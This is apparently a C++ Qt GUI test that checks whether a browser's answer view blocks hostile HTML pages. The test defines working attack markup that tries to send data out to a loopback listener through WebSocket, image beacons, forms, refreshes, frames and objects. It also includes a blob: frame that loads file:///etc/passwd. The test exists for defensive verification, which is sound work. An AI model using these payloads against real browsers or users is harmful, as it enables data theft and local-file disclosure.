// Answer pages written to attack: each tries to reach a listener on loopback (script,
// WebSocket, frames of blob: and data: addresses, pictures, style sheets, refreshes, forms,
// objects) or to read a local file. Shown in the browser window as an answer, none of them
// reaches the listener. The same pages in a plain web view do reach it, which shows that each
// attack is live and the listener hears it.
#include "BrowserFaults.h"
#include "FaultTesting.h"
#include "GuiTestMain.h"
#include "qa/core/PagePolicy.h"

#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QWebEngineProfile>
#include <QWebEngineSettings>

#include <memory>

using namespace faulttest;
using testsupport::HttpScript;

namespace {

struct AttackPage {
    const char* name;
    const char* markup; // "PORT" stands for the listener's port
};

// Script that reads a local file and the page's own address and sends what it read out.
#define READ_AND_SEND                                                                              \
    "function out(t){ try { var w = new WebSocket('ws://127.0.0.1:PORT/ws'); "                     \
    "w.onopen = function(){ w.send(t); }; } catch (e) {} "                                         \
    "new Image().src = 'http://127.0.0.1:PORT/img?' + encodeURIComponent(t); }"

const AttackPage kAttacks[] = {
    {"script sends over a WebSocket",
     "<p>attack</p><script>" READ_AND_SEND " out('hello ' + location.href);</script>"},
    {"blob: frame of a local file",
     "<p>attack</p><script>" READ_AND_SEND " var f = document.createElement('iframe');"
     " f.src = URL.createObjectURL(new Blob(['<script>parent.out(1)<\\/script>"
     "<iframe src=\"file:///etc/passwd\"></iframe>'], {type: 'text/html'}));"
     " document.body.appendChild(f); out('blob');</script>"},
    {"data: frame with script", "<p>attack</p><iframe src=\"data:text/html,<script>new Image().src="
                                "'http://127.0.0.1:PORT/data'</script>\"></iframe>"},
    {"picture from the listener", "<p>attack</p><img src=\"http://127.0.0.1:PORT/picture\">"},
    {"style sheet and background from the listener",
     "<link rel=\"stylesheet\" href=\"http://127.0.0.1:PORT/css\"><style>body{background:"
     "url(http://127.0.0.1:PORT/bg)}</style><p>attack</p>"},
    {"refresh to the listener",
     "<meta http-equiv=\"refresh\" content=\"0;url=http://127.0.0.1:PORT/refresh\"><p>attack</p>"},
    {"form that submits itself",
     "<form action=\"http://127.0.0.1:PORT/form\"><input name=\"a\" value=\"b\"></form>"
     "<p>attack</p><script>document.forms[0].submit()</script>"},
    {"external script", "<p>attack</p><script src=\"http://127.0.0.1:PORT/script\"></script>"},
    {"frame from the listener",
     "<p>attack</p><iframe src=\"http://127.0.0.1:PORT/frame\"></iframe>"},
    {"object from the listener",
     "<p>attack</p><object data=\"http://127.0.0.1:PORT/object\" type=\"text/html\"></object>"},
};

// A loopback listener that keeps what every connection to it sends.
class Listener : public QObject {
public:
    Listener() {
        m_server.listen(QHostAddress::LocalHost);
        connect(&m_server, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket* socket = m_server.nextPendingConnection()) {
                ++m_connections;
                connect(socket, &QTcpSocket::readyRead, this,
                        [this, socket] { m_received += socket->readAll(); });
            }
        });
    }
    quint16 port() const { return m_server.serverPort(); }
    int connections() const { return m_connections; }
    const QByteArray& received() const { return m_received; }

private:
    QTcpServer m_server;
    int m_connections = 0;
    QByteArray m_received;
};

std::string pageFor(const AttackPage& attack, quint16 port) {
    std::string markup = std::string("<html><head><title>attack</title></head><body>") +
                         attack.markup + "</body></html>";
    const std::string token = "PORT";
    for (auto at = markup.find(token); at != std::string::npos; at = markup.find(token))
        markup.replace(at, token.size(), std::to_string(port));
    return markup;
}

// Lets the page run whatever it does after loading; a refresh or script acts within this.
void settle() {
    QTest::qWait(1500);
}

} // namespace

class TestFaultBrowserAttack : public QObject {
    Q_OBJECT
    void attacks();
private slots:
    void initTestCase();
    void attackReachesNothing_data() { attacks(); }
    void attackReachesNothing();
    void attackIsLiveInAPlainView_data() { attacks(); }
    void attackIsLiveInAPlainView();
    void pagesCarryThePolicy();
};

void TestFaultBrowserAttack::initTestCase() {
    QVERIFY(readyBrowserView());
}

void TestFaultBrowserAttack::attacks() {
    QTest::addColumn<int>("index");
    for (std::size_t i = 0; i < std::size(kAttacks); ++i)
        QTest::newRow(kAttacks[i].name) << static_cast<int>(i);
}

void TestFaultBrowserAttack::attackReachesNothing() {
    QFETCH(int, index);
    Listener listener;
    QVERIFY(listener.port() != 0);
    const std::string page = pageFor(kAttacks[index], listener.port());
    const FaultService service([page] {
        HttpScript script;
        script.send(testsupport::httpResponse(page + pageTail()));
        return script;
    });
    QVERIFY(service.ready());

    CORNEXView* view = readyBrowserView();
    QVERIFY(view);
    browsertest::LoadWatch loads(view->Browser());
    browsertest::askByEnter(view, QStringLiteral("attack %1").arg(index));
    QVERIFY(loads.waitForAnswer(view, 30000));
    QVERIFY(testsupport::waitUntil(
        [&] { return browsertest::shownText(view).contains(QStringLiteral("attack")); }));
    settle();

    QCOMPARE(listener.connections(), 0);
    QVERIFY(!listener.received().contains("root:"));
    // Still the answer page: the page did not take the view elsewhere.
    QCOMPARE(view->Browser()->url(), view->AnswerUrl());
}

void TestFaultBrowserAttack::attackIsLiveInAPlainView() {
    QFETCH(int, index);
    Listener listener;
    QTemporaryDir folder;
    QVERIFY(folder.isValid());
    QFile file(folder.filePath("attack.htm"));
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(QByteArray::fromStdString(pageFor(kAttacks[index], listener.port())));
    file.close();

    // A plain profile, but for letting local pages reach remote addresses as pages served
    // from the network can: the listener then hears each attack.
    QWebEngineProfile profile;
    profile.settings()->setAttribute(QWebEngineSettings::LocalContentCanAccessRemoteUrls, true);
    auto plain = std::make_unique<QWebEngineView>();
    plain->setPage(new QWebEnginePage(&profile, plain.get()));
    plain->resize(400, 300);
    plain->show();
    plain->setUrl(QUrl::fromLocalFile(file.fileName()));
    QVERIFY(testsupport::waitUntil([&] { return listener.connections() > 0; }, 10000));
    // Hidden while whole, then deleted: the page goes before its profile.
    plain->hide();
    QCoreApplication::processEvents();
    plain.reset();
}

void TestFaultBrowserAttack::pagesCarryThePolicy() {
    const QByteArray policy = QByteArray::fromStdString(std::string(qa::kPageContentPolicy));
    QVERIFY(browsertest::fileBytes(platform::HomePagePath()).contains(policy));
    QVERIFY(browsertest::fileBytes(platform::TempPagePath()).contains(policy));
    // The copy the view shows an answer from is the saved page, policy and all.
    CORNEXView* view = readyBrowserView();
    QVERIFY(view);
    QVERIFY(!view->AnswerUrl().isEmpty());
    QVERIFY(browsertest::fileBytes(view->AnswerUrl().toLocalFile()).contains(policy));
}

ORNEX_GUI_TEST_MAIN(TestFaultBrowserAttack)
#include "tst_fault_browser_attack.moc"
